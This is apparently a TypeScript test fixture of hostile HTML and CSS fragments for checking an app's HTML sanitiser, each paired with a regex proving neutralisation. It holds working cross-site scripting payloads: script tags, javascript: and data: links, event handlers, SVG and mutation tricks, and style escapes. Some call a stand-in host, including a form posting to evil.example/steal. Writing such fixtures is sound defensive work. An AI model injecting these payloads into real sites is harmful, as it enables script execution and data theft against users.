// Hostile server HTML, shared by the sanitiser's unit tests and the end-to-end sweep that writes it into every
// backend text the app shows, so the two cannot drift apart. Test data only: no screen imports it.

/** The foreign site the payloads point at; the app must never ask it for anything but a picture. */
export const HOSTILE_HOST = 'evil.example';

/** A global the payloads set when they run; it must stay undefined. */
export const HOSTILE_MARKER = '__hostile';

/**
 * Pairs one payload with the pattern that proves it was neutralised. A pattern speaks for the
 * sanitised output of its own fragment only. It can be narrower than the payload: the picture with
 * an onerror handler forbids the handler and the marker but not evil.example, because a foreign
 * picture may stay. It cannot be run over another entry's output either: /src=/i, right for the
 * relative picture, would also match a foreign picture that was kept. The patterns carry the i
 * flag but no g, so test() remembers no position and an entry can be checked repeatedly.
 */
export interface HostileEntry {
  /**
   * A label for reports; hostileDocument and hostileText pass on the html alone, so the name never
   * reaches a rendered field.
   */
  name: string;
  /**
   * Raw markup, often malformed on purpose: unclosed tags, a stray quote at the start, a comment
   * that ends early. Tidying it or closing its tags would remove the trick being tested.
   */
  html: string;
  /** What must not survive the sanitiser. */
  danger: RegExp;
}

const markupEntries: readonly HostileEntry[] = [
  {
    name: 'script tag',
    html: '<p>hi</p><script>__hostile=1;alert(1)</script>',
    danger: /<script|__hostile|alert/i,
  },
  {
    name: 'foreign script',
    html: '<script src="https://evil.example/x.js"></script>',
    danger: /<script|evil/i,
  },
  {
    name: 'event attribute on a picture',
    html: '<img src="https://evil.example/a.png" onerror="__hostile=1">',
    danger: /onerror|__hostile/i,
  },
  { name: 'click handler on text', html: '<p onclick="__hostile=1">tap</p>', danger: /onclick|__hostile/i },
  {
    name: 'javascript: link',
    html: '<a href="javascript:__hostile=1">tap me</a>',
    danger: /javascript|__hostile/i,
  },
  {
    name: 'obfuscated javascript: link',
    html: '<a href=" JaVa&#x09;ScRiPt:__hostile=1">tap</a>',
    danger: /script:|__hostile/i,
  },
  {
    name: 'entity-encoded scheme',
    html: '<a href="&#106;avascript:__hostile=1">tap</a>',
    danger: /avascript|__hostile/i,
  },
  { name: 'vbscript: link', html: '<a href="vbscript:msgbox(1)">tap</a>', danger: /vbscript/i },
  {
    name: 'data: html link',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19ob3N0aWxlPTE8L3NjcmlwdD4=">tap</a>',
    danger: /data:/i,
  },
  { name: 'iframe', html: '<iframe src="https://evil.example/frame"></iframe>', danger: /<iframe|evil/i },
  {
    name: 'srcdoc frame',
    html: '<iframe srcdoc="<script>parent.__hostile=1</script>"></iframe>',
    danger: /iframe|srcdoc|script/i,
  },
  {
    name: 'frameset',
    html: '<frameset><frame src="https://evil.example/frame"></frameset>',
    danger: /<frame|evil/i,
  },
  { name: 'portal', html: '<portal src="https://evil.example/portal"></portal>', danger: /<portal|evil/i },
  {
    name: 'form',
    html: '<form action="https://evil.example/steal"><input name="p"><button>Go</button></form>',
    danger: /<form|<input|<button|evil/i,
  },
  {
    name: 'button with a form action',
    html: '<button formaction="javascript:__hostile=1">Go</button>',
    danger: /formaction|<button|__hostile/i,
  },
  {
    name: 'object and embed',
    html: '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
    danger: /<object|<embed|evil/i,
  },
  {
    name: 'svg onload',
    html: '<svg onload="__hostile=1"><circle r="1"/></svg>',
    danger: /<svg|onload|__hostile/i,
  },
  {
    name: 'svg animated link',
    html: '<svg><a><animate attributeName="href" values="javascript:__hostile=1"/><text y="20">tap</text></a></svg>',
    danger: /animate|javascript|__hostile/i,
  },
  {
    name: 'mathml link',
    html: '<math><mi xlink:href="javascript:__hostile=1">tap</mi></math>',
    danger: /<math|xlink|javascript/i,
  },
  {
    name: 'meta refresh',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
    danger: /<meta|evil/i,
  },
  {
    name: 'style block',
    html: '<style>@import url(https://evil.example/x.css);body{display:none}</style><p>x</p>',
    danger: /<style|evil|display/i,
  },
  {
    name: 'stylesheet link',
    html: '<link rel="stylesheet" href="https://evil.example/x.css">',
    danger: /<link|evil/i,
  },
  {
    name: 'inline style overlay',
    html: '<div style="position:fixed;inset:0;background:url(https://evil.example/bg.png)">x</div>',
    danger: /style|fixed|evil/i,
  },
  { name: 'base tag', html: '<base href="https://evil.example/">', danger: /<base|evil/i },
  { name: 'relative picture', html: '<img src="images/x.png">', danger: /src=/i },
  {
    name: 'autofocus field',
    html: '<input autofocus onfocus="__hostile=1">',
    danger: /<input|onfocus|__hostile/i,
  },
  {
    name: 'details toggle',
    html: '<details open ontoggle="__hostile=1"><summary>x</summary></details>',
    danger: /ontoggle|__hostile/i,
  },
  { name: 'body onload', html: '<body onload="__hostile=1"><p>x</p></body>', danger: /onload|__hostile/i },
  {
    name: 'media source error',
    html: '<video><source onerror="__hostile=1"></video><audio src="https://evil.example/a.mp3" autoplay></audio>',
    danger: /onerror|<video|<audio|evil/i,
  },
  {
    name: 'link that pings',
    html: '<a href="https://voyala.test/about" ping="https://evil.example/track" target="_top">about</a>',
    danger: /ping|evil|_top/i,
  },
  {
    name: 'mutation trick',
    html: '<noscript><p title="</noscript><img src=x onerror=__hostile=1>">',
    danger: /onerror|__hostile/i,
  },
  {
    name: 'template content',
    html: '<template><script>__hostile=1</script></template>',
    danger: /script|template/i,
  },
  {
    name: 'comment breakout',
    html: '<!--><img src="https://evil.example/c.png" onerror="__hostile=1">-->',
    danger: /onerror|__hostile/i,
  },
  { name: 'attribute breakout', html: '"><script>__hostile=1</script><b x="', danger: /<script|__hostile/i },
];

/** Tricks inside inline styles: they matter only where HTML is rendered, so only the document carries them. */
const styleEntries: readonly HostileEntry[] = [
  {
    name: 'style expression',
    html: '<p style="width: expression(__hostile=1); color: expression(alert(1))">x</p>',
    danger: /expression|__hostile|alert|width/i,
  },
  {
    name: 'style url',
    html: '<span style="background-image: url(https://evil.example/t.png); background-color: url(https://evil.example/u.png)">x</span>',
    danger: /url|evil|background-image/i,
  },
  {
    name: 'style javascript:',
    html: '<span style="color: javascript:__hostile=1; font-family: javascript:alert(1)">x</span>',
    danger: /javascript|__hostile|alert/i,
  },
  {
    name: 'style behavior and binding',
    html: '<span style="behavior: url(https://evil.example/x.htc); -moz-binding: url(https://evil.example/x.xml#x)">x</span>',
    danger: /behavior|binding|evil/i,
  },
  {
    name: 'style @import',
    html: '<span style="@import \'https://evil.example/x.css\'; font-family: @import url(https://evil.example/y.css)">x</span>',
    danger: /@import|evil/i,
  },
  {
    name: 'escapes inside style values',
    html: '<span style="color: \\72\\65\\64; background-color: u\\72l(https://evil.example/e.png); font-family: \\6a avascript:x; font-size: 1\\32px">x</span>',
    danger: /\\|evil|avascript|style=/i,
  },
  {
    name: 'comments inside style values',
    html: '<span style="color: red/**/; background-color: ur/**/l(https://evil.example/c.png); font-size: 1/* x */2px; position/**/: fixed">x</span>',
    danger: /\/\*|evil|fixed|position|style=/i,
  },
  {
    name: 'style that covers the screen',
    html: '<div style="position: fixed; inset: 0; z-index: 9999; font-size: 99999px; margin-left: -500px; width: 100vw">x</div>',
    danger: /position|inset|z-index|99999|-500|vw|style=/i,
  },
  {
    name: 'quote breakout in a style',
    html: '<span style="font-family: \'Nunito\'; color: red&quot;&gt;&lt;img src=x onerror=__hostile=1&gt;">x</span>',
    danger: /onerror|__hostile|<img/i,
  },
];

/**
 * Markup entries come first, so an index below markupEntries.length names the same entry in both
 * lists. With 34 markup and 9 style entries this holds 43, and the joined document has one line
 * break between neighbours. A new style entry changes this list and the document only; a new
 * markup entry also lengthens the cycle of hostileText.
 */
export const hostileCorpus: readonly HostileEntry[] = [...markupEntries, ...styleEntries];

/** Every entry in one document, for the fields that hold HTML. */
export const hostileDocument: string = hostileCorpus.map((e) => e.html).join('\n');

/** Entry n of the corpus, cycling, for fields that each take one. */
export function hostileText(n: number): string {
  // Reads markupEntries, not the whole corpus, so style tricks do not come out here. With 34
  // entries, n = 33 gives the attribute breakout, 34 wraps to the script tag and 36 gives index 2,
  // the picture with an event attribute. Expects a whole number from 0 up: -1 % 34 stays -1 in
  // JavaScript, which finds no entry, and reading html then throws. The cast only quiets the type
  // checker about an index that might miss. Inserting an entry in the middle shifts which payload
  // later numbers receive.
  return (markupEntries[n % markupEntries.length] as HostileEntry).html;
}
